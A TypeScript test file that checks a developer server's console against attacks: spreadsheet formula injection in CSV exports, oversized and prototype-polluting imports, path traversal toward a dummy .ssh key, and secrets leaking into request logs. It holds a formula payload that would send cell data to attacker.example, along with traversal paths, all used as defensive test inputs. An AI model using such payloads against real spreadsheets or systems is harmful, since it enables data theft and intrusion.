import { mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, describe, expect, test } from 'vitest'
import { parseCsv } from '../src/console/csv.js'
import { PASSWORD_PAGE } from '../src/email/account-mail.js'
import { importCommand } from '../src/export/data-commands.js'
import { startDevServer } from '../src/index.js'
import { consoleRequest, raw, restRequest, useDevServer } from './support/dev-server.js'

// Attacks on the workbench: data in and out of the console, seeds, and the request log.
const backend = useDevServer()
const send = (method: string, path: string, options: { body?: unknown; headers?: Record<string, string> } = {}) =>
  restRequest(backend.server, method, path, options)
const consoleApi = (method: string, path: string, body?: unknown) => consoleRequest(backend.server, method, path, body)

const work = mkdtempSync(join(tmpdir(), 'zentaro-attacks-workbench-'))
afterAll(() => rmSync(work, { recursive: true, force: true }))

describe('a table exported as CSV, opened in a spreadsheet', () => {
  const FORMULAS = ['=HYPERLINK("http://attacker.example/?"&A1,"open")', '+1+1', '-2+3', '@SUM(1)', "'=already", '\t=tab']

  test('gives no cell that starts a formula, and its import gives back the same texts', async () => {
    for (const name of FORMULAS) expect((await consoleApi('POST', 'tables/Sheet/rows', { name })).status).toBe(200)
    const csv = (await consoleApi('GET', 'tables/Sheet/export?format=csv')).body as string
    const cells = parseCsv(csv)
      .slice(1)
      .map((row) => row.at(-1) as string)
    expect(cells.map((cell) => cell[0])).toEqual(FORMULAS.map(() => "'"))

    const preview = await consoleApi('POST', 'tables/Copy/import-preview', { format: 'csv', text: csv })
    expect(preview.body).toMatchObject({ columns: expect.arrayContaining([{ name: 'name', type: 'STRING', isNew: true }]) })
    expect((await consoleApi('POST', 'tables/Copy/import', { format: 'csv', text: csv })).body).toMatchObject({ written: 6 })
    const copied = (await consoleApi('GET', 'tables/Copy/rows?pageSize=100')).body as { rows: { name: string }[] }
    expect(copied.rows.map((row) => row.name).sort()).toEqual([...FORMULAS].sort())
  })
})

describe('a crafted file for an import', () => {
  test('a CSV past the row limit is refused as soon as the limit is passed, not read to its end', async () => {
    // Row 10,002 opens a quote it never closes: a parser that reads on to it answers that fault instead.
    const text = `name\n${'a\n'.repeat(10_001)}"never closed`
    expect((await consoleApi('POST', 'tables/Big/import-preview', { format: 'csv', text })).body).toMatchObject({
      message: 'An import holds at most 10000 rows; split the file',
    })
  })

  test('a __proto__ field is a column as a save keeps it, not the prototype of the row that is written', async () => {
    const text = '[{"__proto__":{"n":1},"name":"new"}]'
    const preview = (await consoleApi('POST', 'tables/Target/import-preview', { format: 'json', text })).body
    expect(preview).toMatchObject({ columns: expect.arrayContaining([{ name: '__proto__', type: 'JSON', isNew: true }]) })
    expect((await consoleApi('POST', 'tables/Target/import', { format: 'json', text })).body).toMatchObject({ written: 1 })
    const found = (await send('POST', 'data/Target/find', { body: {} })).body as object[]
    expect(found.map((object) => Object.getOwnPropertyDescriptor(object, '__proto__')?.value)).toEqual([{ n: 1 }])
  })
})

describe('an export file that names its files folder', () => {
  // A folder of the developer's, which a file from elsewhere names to get it served to every holder of the key.
  const secrets = join(work, 'home', '.ssh')
  mkdirSync(secrets, { recursive: true })
  writeFileSync(join(secrets, 'id_ed25519'), 'PRIVATE KEY')
  const exports = join(work, 'downloads')
  mkdirSync(exports)
  symlinkSync(secrets, join(exports, 'linked.files'))
  const exportNaming = (files: string) => {
    const file = join(exports, `dump-${Buffer.from(files).toString('hex')}.json`)
    writeFileSync(file, JSON.stringify({ format: 'zentaro-devserver export', version: 1, rows: {}, files }))
    return file
  }
  const REFUSED = 'is not a folder beside the export file'

  test.each([
    ['an absolute path', secrets],
    ['a path out of its folder', '../home/.ssh'],
    ['a link beside it that leads out', 'linked.files'],
    ['its own folder', '.'],
  ])('with %s is refused by --seed and by import, and copies nothing', async (_, files) => {
    const file = exportNaming(files)
    await expect(startDevServer({ port: 0, memory: true, seed: file, log: () => {} })).rejects.toThrow(REFUSED)
    expect(() => importCommand([file, '--data', join(work, `data-${Buffer.from(files).toString('hex')}`)])).toThrow(REFUSED)
  })

  test('a folder beside it is loaded', async () => {
    const own = join(exports, 'own.files')
    mkdirSync(own)
    writeFileSync(join(own, 'note.txt'), 'shared')
    const server = await startDevServer({ port: 0, memory: true, seed: exportNaming('own.files'), log: () => {} })
    try {
      expect((await raw(server, 'GET', `/${server.appId}/${server.apiKey}/files/note.txt`)).body).toBe('shared')
    } finally {
      await server.close()
    }
  })
})

describe('the request log', () => {
  const SESSION = 'session-token-in-a-path'
  /** The latest request as the console shows it, whole. */
  const latestLogged = async () => {
    const [latest] = (await consoleApi('GET', 'requests')).body as { id: number }[]
    return JSON.stringify((await consoleApi('GET', `requests/${latest.id}`)).body)
  }

  test.each([
    {
      what: 'the session token in the path of a token check',
      request: () => send('GET', `users/isvalidusertoken/${SESSION}`),
      secrets: [SESSION],
    },
    {
      what: 'the token and the new password of the password form',
      request: () =>
        send('POST', PASSWORD_PAGE, {
          body: 'token=one-time-reset-token&password=the-new-password&repeat=the-new-password',
          headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
        }),
      secrets: ['one-time-reset-token', 'the-new-password'],
    },
    {
      what: 'the account token of a confirmation link in an answer',
      request: async () => {
        await send('POST', 'users/register', { body: { email: 'log@attack.example', password: 'a-password-1' } })
        const answer = await send('POST', 'users/createEmailConfirmationURL/log@attack.example')
        return new URL((answer.body as { confirmationURL: string }).confirmationURL).searchParams.get('token') as string
      },
      secrets: [],
    },
  ])('keeps no $what', async ({ request, secrets }) => {
    const token = await request()
    const logged = await latestLogged()
    for (const secret of [...secrets, ...(typeof token === 'string' ? [token] : [])]) expect(logged).not.toContain(secret)
    expect(logged).toContain('[redacted]')
  })
})
